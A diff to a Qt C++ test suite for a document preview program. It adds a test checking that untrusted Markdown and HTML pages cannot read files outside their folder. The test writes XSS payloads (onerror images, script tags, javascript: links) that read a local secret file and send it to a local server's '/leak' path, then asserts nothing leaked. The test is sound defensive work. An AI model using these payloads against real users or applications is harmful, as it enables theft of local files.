@@ -12,6 +12,7 @@
 #include <QTemporaryDir>
 #include <QtTest>
 
+#include <sys/inotify.h>
 #include <unistd.h>
 
 class tst_PreviewProgram : public QObject
@@ -20,6 +21,7 @@ class tst_PreviewProgram : public QObject
 
 private slots:
     void switchAndPreview();
+    void untrustedPagesStayInTheirFolder();
     void savePageThroughSaveAs();
     void serverMode();
     void classFinder();
@@ -74,6 +76,14 @@ int freePort()
 {
     QTcpServer server;
     return server.listen(QHostAddress::LocalHost, 0) ? server.serverPort() : 0;
+}
+
+// A server the test started takes connections on port.
+bool accepts(int port)
+{
+    QTcpSocket socket;
+    socket.connectToHost(QHostAddress::LocalHost, quint16(port));
+    return socket.waitForConnected(200);
 }
 
 } // namespace
@@ -164,7 +174,9 @@ void tst_PreviewProgram::switchAndPreview()
     QVERIFY(resultAt(run, toPreview).value(QStringLiteral("handled")).toBool());
     const QJsonObject shown = resultAt(run, shownAt);
     QVERIFY(shown.value(QStringLiteral("loaded")).toBool());
-    QCOMPARE(shown.value(QStringLiteral("href")).toString(), fileUrl);
+    QVERIFY2(shown.value(QStringLiteral("href")).toString().startsWith(QLatin1String("tessel-preview://")),
+             qPrintable(shown.value(QStringLiteral("href")).toString()));
+    QVERIFY(shown.value(QStringLiteral("href")).toString().endsWith(QLatin1String("/index.html")));
     QCOMPARE(shown.value(QStringLiteral("address")).toString(), fileUrl);
     QVERIFY(shown.value(QStringLiteral("text")).toString().contains(QStringLiteral("changed")));
     // The hovered link's address shows in the status bar, and goes with the switch to Code.
@@ -195,8 +207,8 @@ void tst_PreviewProgram::switchAndPreview()
     QVERIFY(found.at(2).toBool());
     QCOMPARE(page.value(QStringLiteral("address")).toString(), QUrl::fromLocalFile(md).url());
     const QByteArray written = readAll(box.userDataDir() + QStringLiteral("/mdtetemp.html"));
-    QVERIFY(written.contains("\\`\\${1+1}\\` and a back\\\\slash"));
-    QVERIFY(written.contains("<\\/script>"));
+    QVERIFY2(written.contains("<code>${1+1}</code> and a back\\slash"), written.constData());
+    QVERIFY2(written.contains("&lt;/script&gt;") && !written.contains("<script"), written.constData());
 
     // The "&View" menu: a separator and the two commands with Alt+Right and Alt+Left,
     // after the frame's own entries there.
@@ -212,6 +224,181 @@ void tst_PreviewProgram::switchAndPreview()
     QCOMPARE(entries.value(next + 1), QStringLiteral("Previous view mode"));
     QCOMPARE(entry(view, QStringLiteral("Next view mode")).value(QStringLiteral("shortcut")).toString(), QStringLiteral("Alt+Right"));
     QCOMPARE(entry(view, QStringLiteral("Previous view mode")).value(QStringLiteral("shortcut")).toString(), QStringLiteral("Alt+Left"));
+}
+
+namespace {
+
+// Opens of the watched files, seen by the kernel: whoever opens them, the test learns of it.
+class COpenWatch
+{
+public:
+    COpenWatch() : m_fd(::inotify_init1(IN_NONBLOCK)) {}
+    ~COpenWatch()
+    {
+        if (m_fd >= 0)
+            ::close(m_fd);
+    }
+    bool Watch(const QString &path)
+    {
+        const int wd = ::inotify_add_watch(m_fd, QFile::encodeName(path).constData(), IN_OPEN | IN_ACCESS);
+        if (wd < 0)
+            return false;
+        m_paths[wd] = path;
+        return true;
+    }
+    // The watched paths opened or read since the last call.
+    QStringList Opened()
+    {
+        QStringList out;
+        alignas(inotify_event) char buffer[4096];
+        for (;;) {
+            const ssize_t got = ::read(m_fd, buffer, sizeof buffer);
+            if (got <= 0)
+                break;
+            for (ssize_t at = 0; at < got;) {
+                const auto *event = reinterpret_cast<const inotify_event *>(buffer + at);
+                if (!out.contains(m_paths.value(event->wd)))
+                    out << m_paths.value(event->wd);
+                at += ssize_t(sizeof(inotify_event) + event->len);
+            }
+        }
+        return out;
+    }
+
+private:
+    int m_fd;
+    QMap<int, QString> m_paths;
+};
+
+} // namespace
+
+void tst_PreviewProgram::untrustedPagesStayInTheirFolder()
+{
+    // A README and a page from somewhere try to send a file of the user's to a server.
+    // The Markdown page runs nothing and shows the HTML it holds as text; the HTML page's
+    // script runs and reads its own folder, and nothing outside it.
+    if (qEnvironmentVariableIsEmpty("DISPLAY"))
+        QSKIP("The preview needs a display");
+    if (QStandardPaths::findExecutable(QStringLiteral("python3")).isEmpty())
+        QSKIP("python3 is not installed");
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    const QString root = QFileInfo(dir.path()).canonicalFilePath();
+    const QString secret = root + QStringLiteral("/private/secret.txt");
+    QVERIFY(writeAll(secret, "secret-local-data"));
+    const QString own = root + QStringLiteral("/site/data.txt");
+    QVERIFY(writeAll(own, "own-folder-data"));
+    QVERIFY(QFile::link(secret, root + QStringLiteral("/site/link.txt")));
+    QVERIFY(writeAll(root + QStringLiteral("/www/badge.png"), "not really a picture"));
+
+    const int port = freePort();
+    QVERIFY(port > 0);
+    QProcess server;
+    server.setProcessChannelMode(QProcess::MergedChannels);
+    server.start(QStringLiteral("python3"), {QStringLiteral("-u"), QStringLiteral("-m"), QStringLiteral("http.server"),
+                                            QStringLiteral("--bind"), QStringLiteral("127.0.0.1"),
+                                            QStringLiteral("--directory"), root + QStringLiteral("/www"),
+                                            QString::number(port)});
+    QVERIFY(server.waitForStarted());
+    QTRY_VERIFY_WITH_TIMEOUT(accepts(port), 10000);
+    const QString base = QStringLiteral("http://127.0.0.1:%1").arg(port);
+    const QString secretUrl = QUrl::fromLocalFile(secret).url();
+    const QString steal = QStringLiteral("var x=new XMLHttpRequest();x.open('GET','%1',false);x.send();"
+                                         "new Image().src='%2/leak?'+x.responseText;")
+                              .arg(secretUrl, base);
+
+    const QString md = root + QStringLiteral("/site/a.md");
+    QVERIFY(writeAll(md, QStringLiteral("# Read me\n\nSome *text*.\n\n```\nif (a < b) { run(); }\n```\n\n"
+                                        "<img src=x onerror=\"%1\">\n\n"
+                                        "<script>%1</script>\n\n"
+                                        "[click](javascript:%1)\n\n"
+                                        "![picture](../private/secret.txt)\n\n"
+                                        "![badge](%2/badge.png)\n")
+                             .arg(steal, base)
+                             .toUtf8()));
+    const QString html = root + QStringLiteral("/site/page.html");
+    QVERIFY(writeAll(html, QStringLiteral(
+        "<html><body><h1>Own page</h1><p id=\"own\">waiting</p><p id=\"outside\">waiting</p>\n<script>\n"
+        "function read(u) { try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send();"
+        " return x.status == 200 || x.status == 0 ? x.responseText : ''; } catch (e) { return ''; } }\n"
+        "var mine = read('data.txt');\n"
+        "document.getElementById('own').textContent = mine || 'none';\n"
+        "new Image().src = '%2/own?' + encodeURIComponent(mine);\n"
+        "var got = [read('%1'), read('../private/secret.txt'), read('link.txt')].join('');\n"
+        "document.getElementById('outside').textContent = got || 'none';\n"
+        "if (got) new Image().src = '%2/leak?' + encodeURIComponent(got);\n"
+        "fetch('%1').then(function (r) { return r.text(); })"
+        ".then(function (t) { new Image().src = '%2/leak?' + t; }, function () {});\n"
+        "</script></body></html>\n").arg(secretUrl, base).toUtf8()));
+
+    COpenWatch opens;
+    QVERIFY(opens.Watch(secret));
+    QVERIFY(opens.Watch(own));
+
+    const QJsonArray script{
+        open(md, QStringLiteral("m")),                                                            // 0
+        keys(QStringLiteral("Alt+Right")),                                                        // 1
+        step(QStringLiteral("web"), {{QStringLiteral("url"), QStringLiteral("mdtetemp.html")},
+                                     {QStringLiteral("settle"), 1500},
+                                     {QStringLiteral("script"), QStringLiteral(
+            "JSON.stringify([document.querySelector('h1') ? document.querySelector('h1').textContent : '',"
+            "document.querySelector('pre code') ? document.querySelector('pre code').textContent : '',"
+            "document.querySelectorAll('img[onerror], script, [href^=\"javascript\"]').length,"
+            "document.body.innerText.indexOf('<img src=x onerror=') >= 0,"
+            "Array.prototype.map.call(document.querySelectorAll('img'), function (i) { return i.getAttribute('src'); })])")}}), // 2
+        open(html, QStringLiteral("h")),                                                          // 3
+        keys(QStringLiteral("Alt+Right")),                                                        // 4
+        step(QStringLiteral("web"), {{QStringLiteral("url"), QStringLiteral("page.html")},
+                                     {QStringLiteral("settle"), 1500},
+                                     {QStringLiteral("script"), QStringLiteral(
+            "JSON.stringify([document.getElementById('own').textContent,"
+            "document.getElementById('outside').textContent])")}}),                                // 5
+    };
+    AppSandbox box;
+    QVERIFY(box.isValid());
+    const SRun run = runSteps(box, script, {}, {}, {}, webEnvironment());
+    // What reached the server, once the badge the Markdown page shows and the HTML page's
+    // own report have come.
+    QByteArray log;
+    QTRY_VERIFY_WITH_TIMEOUT((log += server.readAll()).contains("GET /own?") && log.contains("GET /badge.png"), 20000);
+    server.terminate();
+    server.waitForFinished(5000);
+    log += server.readAll();
+    QVERIFY2(run.ok, run.stderrText.right(3000).constData());
+    for (int i = 0; i < script.size(); ++i)
+        QVERIFY2(!resultAt(run, i).contains(QStringLiteral("error")), qPrintable(QString::number(i)));
+
+    // The Markdown page: headings and code shown, the document's HTML as its text, no
+    // element that could run anything, and no script of the page at all.
+    const QJsonObject page = resultAt(run, 2);
+    QVERIFY(page.value(QStringLiteral("loaded")).toBool());
+    QVERIFY(!page.value(QStringLiteral("javascript")).toBool());
+    const QJsonArray found = QJsonDocument::fromJson(page.value(QStringLiteral("text")).toString().toUtf8()).array();
+    QCOMPARE(found.at(0).toString(), QStringLiteral("Read me"));
+    QCOMPARE(found.at(1).toString(), QStringLiteral("if (a < b) { run(); }\n"));
+    QCOMPARE(found.at(2).toInt(-1), 0);
+    QVERIFY(found.at(3).toBool());
+    // Its pictures are asked for; the one outside the document's folder is not read.
+    QCOMPARE(found.at(4).toArray(), (QJsonArray{QStringLiteral("../private/secret.txt"), base + QStringLiteral("/badge.png")}));
+    QCOMPARE(page.value(QStringLiteral("address")).toString(), QUrl::fromLocalFile(md).url());
+
+    // The HTML page: its script ran and read the file beside it, and none outside.
+    const QJsonObject shown = resultAt(run, 5);
+    QVERIFY(shown.value(QStringLiteral("loaded")).toBool());
+    QVERIFY(shown.value(QStringLiteral("javascript")).toBool());
+    const QJsonArray read = QJsonDocument::fromJson(shown.value(QStringLiteral("text")).toString().toUtf8()).array();
+    QCOMPARE(read.at(0).toString(), QStringLiteral("own-folder-data"));
+    QCOMPARE(read.at(1).toString(), QStringLiteral("none"));
+    QCOMPARE(shown.value(QStringLiteral("address")).toString(), QUrl::fromLocalFile(html).url());
+
+    // The pages' scheme was known to the engine before its first page.
+    QVERIFY2(!run.stderrText.contains("registerScheme") && !run.stderrText.contains("Too late"),
+             run.stderrText.right(3000).constData());
+    QVERIFY2(log.contains("GET /own?own-folder-data"), log.constData());
+    QVERIFY2(!log.contains("/leak"), log.constData());
+    const QStringList opened = opens.Opened();
+    QVERIFY2(opened.contains(own), qPrintable(opened.join(QLatin1Char(' '))));
+    QVERIFY2(!opened.contains(secret), qPrintable(opened.join(QLatin1Char(' '))));
 }
 
 void tst_PreviewProgram::savePageThroughSaveAs()
@@ -274,13 +461,7 @@ void tst_PreviewProgram::serverMode()
     php.start(QStringLiteral("php"), {QStringLiteral("-S"), QStringLiteral("127.0.0.1:%1").arg(port),
                                       QStringLiteral("-t"), www});
     QVERIFY(php.waitForStarted());
-    QTRY_VERIFY_WITH_TIMEOUT(
-        [port] {
-            QTcpSocket socket;
-            socket.connectToHost(QHostAddress::LocalHost, quint16(port));
-            return socket.waitForConnected(200);
-        }(),
-        10000);
+    QTRY_VERIFY_WITH_TIMEOUT(accepts(port), 10000);
 
     AppSandbox box;
     QVERIFY(box.isValid());
